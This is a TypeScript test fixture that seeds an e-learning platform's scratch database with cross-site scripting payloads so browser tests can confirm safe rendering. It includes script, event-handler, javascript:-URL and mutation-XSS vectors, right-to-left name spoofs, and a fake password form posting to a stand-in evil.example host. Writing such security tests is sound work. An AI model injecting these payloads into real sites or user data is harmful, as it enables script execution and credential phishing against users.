import type { Area } from './areas/area';
import { quizService } from './areas/quiz';
import { QUIZZES, type QuestionDef, type QuizDef } from './areas/quizcontent';
import type { Db } from './db';
import { escapeText } from './xml';

/**
 * A test-only data set: every text the app shows and every piece of markup it renders carries a
 * script that runs if the app renders it unsafely. It exists only when the platform starts with
 * --payloads on a scratch database, which the browser tests' markup check does and a demo never does.
 */

/** What a payload does if it runs: it notes itself in the top window and raises a dialog. */
const ran = (label: string) => `void((top.__payloadsRan||=[]).push('${label}'),alert('${label}'))`;

/** For every field a screen shows as text: it must show as it stands. */
export const TEXT_PAYLOAD = '<img src=x onerror=alert(1)>';

/** Put before a name: a right-to-left override that would show the name's letters back to front. */
export const RTL_OVERRIDE = '\u202E';

/** Addresses a link in server markup may carry, none of which may move the app page. */
export const LINK_PAYLOADS = {
  inApp: '#/player?mode=new&quizUrl=?q=x&baseUrl=http://elsewhere.example/web/&pId=501&redirectLocal=1',
  relative: 'notes',
  root: '/index.html',
  otherScheme: 'mailto:student@example.org',
  web: 'https://outside.example/read',
  webTop: 'https://outside.example/top',
} as const;

/** What would phish or cover the app if it survived: a form, controls, styles, app classes, a base and a refresh. */
const STEERING_PAYLOAD =
  '<form action="https://evil.example/steal" method="post"><input type="password" name="crdntl"/><button type="submit">Sign in again</button></form>' +
  '<select><option>pick</option></select><textarea>typed</textarea><dialog open="open">Session expired</dialog>' +
  '<style>#app { display: none !important }</style>' +
  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, sign in</div>' +
  '<div class="dim-overlay" id="app-cover">covers</div>' +
  '<base href="https://evil.example/"/><meta http-equiv="refresh" content="0;url=https://evil.example/"/>' +
  `<a href="${LINK_PAYLOADS.inApp.replace(/&/g, '&amp;')}">In-app link</a>` +
  `<a href="${LINK_PAYLOADS.relative}">Relative link</a>` +
  `<a href="${LINK_PAYLOADS.root}">Root link</a>` +
  `<a href="${LINK_PAYLOADS.otherScheme}">Mail link</a>` +
  `<a href="${LINK_PAYLOADS.web}">Web link</a>` +
  `<a href="${LINK_PAYLOADS.webTop}" target="_top">Top link</a>`;

/** For the short bodies, which the platform cuts to the length the app asks: the vectors that fit. */
export const SHORT_MARKUP_PAYLOAD =
  'Read this first. ' +
  `<script>${ran('short script')}</script>` +
  `<img src="x" onerror="${ran('short img')}"/>` +
  `<svg onload="${ran('short svg')}"><script>${ran('short svg script')}</script></svg>` +
  `<a href="javascript:${ran('short link')}">Open the link</a>` +
  '<a href="#/notes">In-app</a><i style="position:fixed;inset:0">X</i>';

/** For every field a screen renders as markup; well-formed, so that it also stands inside XML. */
export const MARKUP_PAYLOAD =
  '<p>Read this first.</p>' +
  `<script>${ran('script')}</script>` +
  `<img src="x" onerror="${ran('img')}"/>` +
  `<svg onload="${ran('svg')}"><script>${ran('svg script')}</script></svg>` +
  `<a href="javascript:${ran('link')}">Open the link</a>` +
  `<iframe src="javascript:${ran('frame')}"></iframe>` +
  `<iframe srcdoc="&lt;script&gt;${ran('srcdoc')}&lt;/script&gt;"></iframe>` +
  `<details open="open" ontoggle="${ran('toggle')}"><summary>Details</summary></details>` +
  `<object data="javascript:${ran('object')}"></object>` +
  `<math><mtext><table><mglyph><style><img src="x" onerror="${ran('mutation')}"/></style></mglyph></table></mtext></math>` +
  STEERING_PAYLOAD +
  '<p>Read this last.</p>';

/** A prompt long enough to fold and free of pictures, so the player cuts it into two pieces of markup. */
const FOLDED_PROMPT =
  '<div class="question-body"><p>Which layout keeps a network running when one cable fails, and why?</p>' +
  `<script>${ran('prompt script')}</script><svg onload="${ran('prompt svg')}"></svg>` +
  `<a href="javascript:${ran('prompt link')}">Hint</a></div>`;

function hostileQuestion(question: QuestionDef, index: number): QuestionDef {
  if (question.kind === 'match') {
    return {
      ...question,
      prompt: question.prompt + MARKUP_PAYLOAD,
      rows: question.rows.map((row) => ({ ...row, label: row.label + MARKUP_PAYLOAD })),
      answers: question.answers.map((answer) => ({ ...answer, label: `${answer.label} ${escapeText(TEXT_PAYLOAD)}` })),
    };
  }
  return {
    ...question,
    text: [...question.text, `<div>${MARKUP_PAYLOAD}</div>`],
    prompt: index === 0 ? FOLDED_PROMPT : question.prompt + MARKUP_PAYLOAD,
    options: question.options.map((option) => ({ ...option, markup: option.markup + MARKUP_PAYLOAD })),
  };
}

/** The demo quizzes, same questions and answers, with the payloads in every piece of question markup. */
export function hostileQuizzes(quizzes: readonly QuizDef[]): QuizDef[] {
  return quizzes.map((quiz) => ({
    ...quiz,
    title: `${quiz.title} ${TEXT_PAYLOAD}`,
    questions: quiz.questions.map(hostileQuestion),
  }));
}

function seedPayloads(db: Db): void {
  const text = TEXT_PAYLOAD;
  db.prepare(
    'UPDATE students SET name = @text, address = @text, city = @text, country = @text, facebook = @text, twitter = @text',
  ).run({ text });
  db.prepare("UPDATE profile_updates SET value = ? WHERE field = 'city'").run(text);

  db.prepare("UPDATE cb_programs SET name = shortcode || ' ' || ?").run(text);
  db.prepare("UPDATE cb_courses SET name = ?, course = coursecode || '-' || ?").run(text, text);
  db.prepare('UPDATE cb_units SET name = ?').run(RTL_OVERRIDE + text);
  db.prepare('UPDATE cb_elements SET name = ?').run(text);
  db.prepare('UPDATE cb_elements SET video_body = ? WHERE video_body IS NOT NULL').run(
    `<video controls src=&quot;${text}&quot;></video>`,
  );
  db.prepare('UPDATE cb_contents SET short_text = ?, full_body = ?').run(SHORT_MARKUP_PAYLOAD, MARKUP_PAYLOAD);
  // the attachment keeps its kind's ending, which the app reads its viewer from
  db.prepare("UPDATE cb_attachments SET name = ? || substr(name, instr(name, '.'))").run(RTL_OVERRIDE + text);
  db.prepare('UPDATE cb_scorm SET title = ?, slides = ?').run(text, JSON.stringify([{ heading: text, text }]));

  db.prepare('UPDATE lb_people SET name = ?').run(RTL_OVERRIDE + text);
  db.prepare("UPDATE lb_quizzes SET title = @text, unit = @text, objectives = @text || '|' || @text").run({ text });

  const topic = `Accounting ${text}`;
  db.prepare("UPDATE ask_topics SET name = ? WHERE name = 'Financial Accounting'").run(topic);
  db.prepare("UPDATE ask_questions SET topic = ? WHERE topic = 'Financial Accounting'").run(topic);
  db.prepare('UPDATE ask_questions SET title = @text, body = @text').run({ text });
  db.prepare('UPDATE ask_answers SET body = ?').run(RTL_OVERRIDE + text);

  db.prepare('UPDATE announcements SET title = ?, description = ?').run(RTL_OVERRIDE + text, MARKUP_PAYLOAD);
  db.prepare('UPDATE announcement_communities SET name = ?').run(RTL_OVERRIDE + text);
}

/** Rewrites the texts once every other area has seeded, and tells the tests which texts it wrote. */
const payloadArea: Area = {
  name: 'payloads',
  seed: seedPayloads,
  routes({ demo }) {
    demo.get('/payloads', (c) =>
      c.json({ text: TEXT_PAYLOAD, markup: MARKUP_PAYLOAD, shortMarkup: SHORT_MARKUP_PAYLOAD, links: LINK_PAYLOADS }),
    );
  },
};

/** The platform's areas serving the payload data set: the hostile quizzes, and every other text rewritten. */
export function withPayloads(areas: readonly Area[]): Area[] {
  return [...areas.map((area) => (area.name === 'quiz' ? quizService(hostileQuizzes(QUIZZES)) : area)), payloadArea];
}
